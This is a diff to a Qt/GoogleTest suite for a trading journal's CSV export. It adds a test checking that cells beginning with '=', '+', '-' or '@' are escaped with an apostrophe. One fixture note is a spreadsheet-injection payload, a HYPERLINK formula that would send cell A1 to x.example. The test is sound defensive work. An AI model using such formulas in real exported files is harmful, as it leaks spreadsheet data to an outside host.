@@ -999,6 +999,23 @@ TEST(JournalWindow, TheDesksMondayIsOneDayInEveryMachineZone) {
     }
 }
 
+namespace {
+
+// The window open over every account with the first trip tagged `tag`; the path EXPORT CSV is
+// given, in a folder of its own.
+QString showAllWithFirstTagged(WindowWorld& ww, qint64 first, const QString& tag) {
+    TradeStore& store = *ww.w.store;
+    const int id = store.createTag(tag, JournalTag::Setup, 0, 0);
+    EXPECT_EQ(store.applyTagsToTrades({first}, {id}, {}), 1);
+    ww.open();
+    ww.window->accountCombo()->setCurrentIndex(1); // ALL
+    const QString path = ww.w.box.path(QStringLiteral("out/trades.csv"));
+    QDir().mkpath(QFileInfo(path).absolutePath());
+    return path;
+}
+
+} // namespace
+
 TEST(JournalWindow, TheCsvExportReadsBackStrictly) {
     WindowWorld ww;
     trip(ww.w, "ES", kBase, 100, 101, 1, "ACME, \"MAIN\" LLC");
@@ -1006,14 +1023,8 @@ TEST(JournalWindow, TheCsvExportReadsBackStrictly) {
     TradeStore& store = *ww.w.store;
     const QList<qint64> ids = closedIds(ww.w);
     ASSERT_TRUE(store.setNote(ids[0], QStringLiteral("saw \"size\", took it\nthen left")));
-    const int tag = store.createTag(QStringLiteral("Break|out"), JournalTag::Setup, 0, 0);
-    ASSERT_EQ(store.applyTagsToTrades({ids[0]}, {tag}, {}), 1);
-    ww.open();
+    const QString path = showAllWithFirstTagged(ww, ids[0], QStringLiteral("Break|out"));
     JournalWindow& win = *ww.window;
-    win.accountCombo()->setCurrentIndex(1); // ALL
-
-    const QString path = ww.w.box.path(QStringLiteral("out/trades.csv"));
-    QDir().mkpath(QFileInfo(path).absolutePath());
     QSignalSpy done(&win, &JournalWindow::csvExportFinished);
     win.exportCsvTo(path);
     EXPECT_EQ(win.statusLabel()->text(), QStringLiteral("Exporting 2 trades…"));
@@ -1059,6 +1070,39 @@ TEST(JournalWindow, TheCsvExportReadsBackStrictly) {
     EXPECT_EQ(testkit::Sandbox::readFile(blocked + QStringLiteral("/keep.txt")), QByteArray("kept"));
     EXPECT_EQ(QDir(QFileInfo(path).absolutePath()).entryList(QDir::Files), QStringList{QStringLiteral("trades.csv")})
         << "no partial file beside it";
+}
+
+// A spreadsheet runs a cell that begins with "=", "+", "-" or "@" as a formula: a note pasted
+// from a chat or a tag named by the trader must open as the text it is, and a plain negative
+// number in a text cell stays a number.
+TEST(JournalWindow, TheCsvExportOpensFormulaLikeTextAsText) {
+    WindowWorld ww;
+    trip(ww.w, "ES", kBase, 100, 101, 1, "@ACME");
+    trip(ww.w, "NQ", kBase + kDay, 200, 201, -1, "-12.5");
+    TradeStore& store = *ww.w.store;
+    const QList<qint64> ids = closedIds(ww.w);
+    ASSERT_TRUE(store.setNote(ids[0], QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"chart\")")));
+    ASSERT_TRUE(store.setNote(ids[1], QStringLiteral("-5 ticks, stop too tight")));
+    const QString path = showAllWithFirstTagged(ww, ids[0], QStringLiteral("+EV"));
+    JournalWindow& win = *ww.window;
+    QSignalSpy done(&win, &JournalWindow::csvExportFinished);
+    win.exportCsvTo(path);
+    ASSERT_TRUE(done.wait(10000));
+    ASSERT_TRUE(done.first().first().toBool());
+    QList<QStringList> rows;
+    QString why;
+    ASSERT_TRUE(strictCsv(readAll(path), &rows, &why)) << why.toStdString();
+    ASSERT_EQ(rows.size(), 3);
+    const QStringList& header = rows[0];
+    auto col = [&](const QStringList& r, const char* name) { return r.at(header.indexOf(QLatin1String(name))); };
+    const QStringList& es = col(rows[1], "symbol") == QLatin1String("ES") ? rows[1] : rows[2];
+    const QStringList& nq = col(rows[1], "symbol") == QLatin1String("ES") ? rows[2] : rows[1];
+    EXPECT_EQ(col(es, "note"), QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"chart\")"));
+    EXPECT_EQ(col(es, "tags"), QStringLiteral("'+EV"));
+    EXPECT_EQ(col(es, "account"), QStringLiteral("'@ACME"));
+    EXPECT_EQ(col(nq, "note"), QStringLiteral("'-5 ticks, stop too tight"));
+    EXPECT_EQ(col(nq, "account"), QStringLiteral("-12.5")) << "a number is no formula";
+    EXPECT_TRUE(col(nq, "net_pnl").startsWith(QLatin1Char('-'))) << "a figure keeps its sign";
 }
 
 TEST(JournalWindow, TenThousandTradesExportWhileTheGuiThreadStaysFree) {
